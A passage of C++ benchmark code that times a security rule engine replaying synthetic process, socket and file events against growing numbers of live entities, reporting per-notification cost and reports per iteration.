      m_machine.Play(kOperationOnCreateProcess, 1, process, u"", u"");
      m_machine.Play(kOperationSocket, process, 0, u"", u"");
    }
  }

  bool Ready() { return m_machine.Loaded() && m_machine.RuleSet().ProcessEntityCount() >= m_live; }
  size_t Reports() const { return m_machine.Reports(); }

  void Iterate() {
    const uint64_t parent = 1 + m_next % 16;
    const uint64_t child = kFirstChild + m_next++;
    m_machine.Play(kOperationCreateProcess, parent, child, u"", u"child.exe");
    m_machine.Play(kOperationOnCreateProcess, parent, child, u"", u"");
    m_machine.Play(kOperationSocket, child, 0, u"", u"child.exe --connect");
    m_machine.Play(kOperationEndProcess, child, child, u"", u"");
  }

 private:
  LiveMachine m_machine;
  uint64_t m_live;
  uint64_t m_next = 0;
};

// `live` files, each tagged for a day by a socket event that names it; each
// iteration is two notifications: a new file is created (tagged for a
// second) and a socket event names it.
class LiveFiles {
 public:
  explicit LiveFiles(uint64_t live) : m_live(live) {
    if (!m_machine.Loaded()) return;
    for (uint64_t file = 1; file <= live; ++file) {
      m_machine.Play(kOperationSocket, 1, 0, NumberedPath(u"C:\\data\\kept", file), u"file");
    }
  }

  bool Ready() { return m_machine.Loaded() && m_machine.RuleSet().FileEntityCount() >= m_live; }
  size_t Reports() const { return m_machine.Reports(); }

  void Iterate() {
    const std::u16string path = NumberedPath(u"C:\\data\\new", m_next++);
    m_machine.Play(kOperationCreateFile, 1, 0, path, u"");
    m_machine.Play(kOperationSocket, 1, 0, path, u"");
  }

 private:
  LiveMachine m_machine;
  uint64_t m_live;
  uint64_t m_next = 0;
};

// The iterations of `Machine` with `live` entities beside the same with
// 1,000, timed in the same run ("per_few_live": the first's time over the
// second's).
template <class Machine>
void MeasureWithLive(benchmark::State& state, double notificationsPerIteration) {
  Machine many(static_cast<uint64_t>(state.range(0)));
  Machine few(1000);
  if (!many.Ready() || !few.Ready()) {
    state.SkipWithError("the live machine could not be set up");
    return;
  }
  for (auto _ : state) many.Iterate();
  const double fewNs = Bench::NanosecondsPerCall(static_cast<size_t>(state.iterations()), [&] { few.Iterate(); });
  state.SetItemsProcessed(static_cast<int64_t>(static_cast<double>(state.iterations()) * notificationsPerIteration));
  state.counters["ns_per_notification"] =
      benchmark::Counter(1e-9 * notificationsPerIteration,
                         benchmark::Counter::kIsIterationInvariantRate | benchmark::Counter::kInvert);
  state.counters["per_few_live"] = Bench::RatioTo(fewNs);
  state.counters["reports_per_iteration"] =
      benchmark::Counter(static_cast<double>(many.Reports()) / static_cast<double>(state.iterations()));
}

void BM_ProcessCreationWithLiveProcesses(benchmark::State& state) { MeasureWithLive<LiveProcesses>(state, 4); }
BENCHMARK(BM_ProcessCreationWithLiveProcesses)
    ->ArgName("live")
    ->Arg(1000)
    ->Arg(10000)
    ->Arg(100000)
    ->Arg(1000000)
    ->Iterations(20000)
    ->Unit(benchmark::kMicrosecond);

void BM_FileCreationWithLiveFiles(benchmark::State& state) { MeasureWithLive<LiveFiles>(state, 2); }
BENCHMARK(BM_FileCreationWithLiveFiles)
    ->ArgName("live")
    ->Arg(1000)
    ->Arg(10000)
    ->Arg(100000)
    ->Arg(1000000)
    ->Iterations(20000)
    ->Unit(benchmark::kMicrosecond);

}  // namespace
}  // namespace Vexo::Ioa
